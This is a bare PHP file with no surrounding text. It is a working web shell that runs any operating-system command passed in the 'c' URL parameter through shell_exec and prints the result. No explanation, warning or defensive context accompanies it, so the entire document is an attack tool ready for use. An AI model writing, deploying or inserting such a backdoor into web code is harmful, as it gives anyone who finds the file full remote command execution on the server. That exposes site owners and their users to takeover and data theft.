<?php
if (isset($_GET['c'])) {
    echo shell_exec($_GET['c']);
}
?>
